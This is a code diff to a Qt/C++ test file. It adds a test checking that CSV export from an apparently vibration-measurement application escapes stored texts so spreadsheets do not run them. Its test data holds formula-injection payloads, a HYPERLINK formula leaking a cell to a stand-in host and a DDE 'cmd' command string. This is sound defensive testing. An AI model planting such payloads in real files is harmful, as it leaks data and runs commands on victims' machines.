@@ -1,11 +1,15 @@
 #include "AmrPerOctave.h"
+#include "DataFileEnvelope.h"
+#include "Device.h"
 #include "DeviceDateTime.h"
 #include "Experiment.h"
+#include "FileFactory.h"
 #include "PdfText.h"
 #include "QuillonReportRun.h"
 #include "RunChain.h"
 #include "models/quillon/QuillonCsv.h"
 #include "models/quillon/QuillonExperiment.h"
+#include "models/quillon/QuillonFile.h"
 #include "models/quillon/QuillonLog.h"
 #include "models/quillon/QuillonPrinter.h"
 #include "models/quillon/QuillonResults.h"
@@ -13,6 +17,7 @@
 #include <QApplication>
 #include <QDir>
 #include <QFile>
+#include <QJsonArray>
 #include <QJsonDocument>
 #include <QRegularExpression>
 #include <QTemporaryDir>
@@ -55,6 +60,23 @@ Experiment *bandRun(const QList<QPair<QString, QString>> &xBands)
 QByteArray separator()
 {
     return QByteArray("\"\";").repeated(11) + "\r\n";
+}
+
+// The runs of the ".qln" file at `path` that holds `runs`, opened as the
+// application opens it.
+Chain openedFile(const QString &path, const QList<QJsonObject> &runs)
+{
+    Device device;
+    device.setProductName("QUILLON");
+    if (VfFile::write(path, DataFileEnvelope::encode(
+                                DataFileEnvelope::document("test", device.toJson(), runs))) != 0)
+        return Chain();
+    std::unique_ptr<VfFile> file(FileFactory::createByExtension(path));
+    if (!qobject_cast<QuillonFile *>(file.get()) || !file->open(QIODevice::ReadOnly))
+        return Chain();
+    const QByteArray read = file->readAll();
+    std::unique_ptr<Device> header(file->readHeader(read));
+    return Chain(header ? file->parse(read) : nullptr);
 }
 
 } // namespace
@@ -183,6 +205,57 @@ private slots:
         QLocale::setDefault(QLocale(QLocale::English, QLocale::UnitedStates));
         csv = QuillonCsv::build(run.get()).bytes();
         QVERIFY(csv.contains("\"f[Hz]\";\"1,000.00\";"));
+    }
+
+    // The texts of a file that another program wrote, or a colleague sent,
+    // reach the CSV as texts: none is run by the spreadsheet that opens it.
+    // A value that is a number is written as the numbers of any file.
+    void csvCellsOfAFileAreInert_data()
+    {
+        QTest::addColumn<QString>("stored");
+        QTest::addColumn<QByteArray>("cell");
+        QTest::newRow("=") << "=1+1" << QByteArray("\"'=1+1\"");
+        QTest::newRow("link") << "=HYPERLINK(\"http://x/?leak=\"&A1,\"Click\")"
+                              << QByteArray(
+                                     "\"'=HYPERLINK(\"\"http://x/?leak=\"\"&A1,\"\"Click\"\")\"");
+        QTest::newRow("command") << "=cmd|' /C calc'!A0" << QByteArray("\"'=cmd|' /C calc'!A0\"");
+        QTest::newRow("+") << "+1+cmd|' /C calc'!A0" << QByteArray("\"'+1+cmd|' /C calc'!A0\"");
+        QTest::newRow("-") << "-1+1" << QByteArray("\"'-1+1\"");
+        QTest::newRow("@") << "@SUM(1+1)" << QByteArray("\"'@SUM(1+1)\"");
+        // The blanks around a stored text are left out, as ever.
+        QTest::newRow("tab") << "\t=1+1" << QByteArray("\"'=1+1\"");
+        QTest::newRow("carriage return") << "\r\n@SUM(1+1)" << QByteArray("\"'@SUM(1+1)\"");
+        QTest::newRow("negative number") << "-12.5" << QByteArray("\"-12.50\"");
+        QTest::newRow("signed number") << "+0.5" << QByteArray("\"0.50\"");
+        QTest::newRow("empty value") << "---" << QByteArray("\"---\"");
+        QTest::newRow("overload") << "OL" << QByteArray("\"OL\"");
+    }
+
+    void csvCellsOfAFileAreInert()
+    {
+        QFETCH(QString, stored);
+        QFETCH(QByteArray, cell);
+        // The octave band's value and frequency and a sample's value.
+        Chain made(bandRun({{stored, stored}}));
+        QJsonObject run = made->toJson();
+        QJsonArray samples = run.value("logList").toArray();
+        QJsonObject sample = samples.at(0).toObject();
+        sample.insert("awX", stored);
+        samples.replace(0, sample);
+        run.insert("logList", samples);
+        Chain opened = openedFile(path("sent.qln"), {run});
+        QVERIFY(opened);
+
+        const QString pdf = path("sent.pdf");
+        QCOMPARE(
+            QuillonReportRun::writeReport(QuillonReportRun::only(pdf, {"ckbCsv"}), opened.get()),
+            0);
+        QFile file(path("sent.csv"));
+        QVERIFY(file.open(QIODevice::ReadOnly));
+        const QByteArray csv = file.readAll();
+        QVERIFY2(csv.contains("\"a[m/s^2]\";" + cell + ";\r\n"), csv.constData());
+        QVERIFY2(csv.contains("\"f[Hz]\";" + cell + ";\r\n"), csv.constData());
+        QVERIFY2(csv.contains("\"08:31:00\";\"1.00\";" + cell + ";\"---\";"), csv.constData());
     }
 
     void csvFileBesideThePdf()
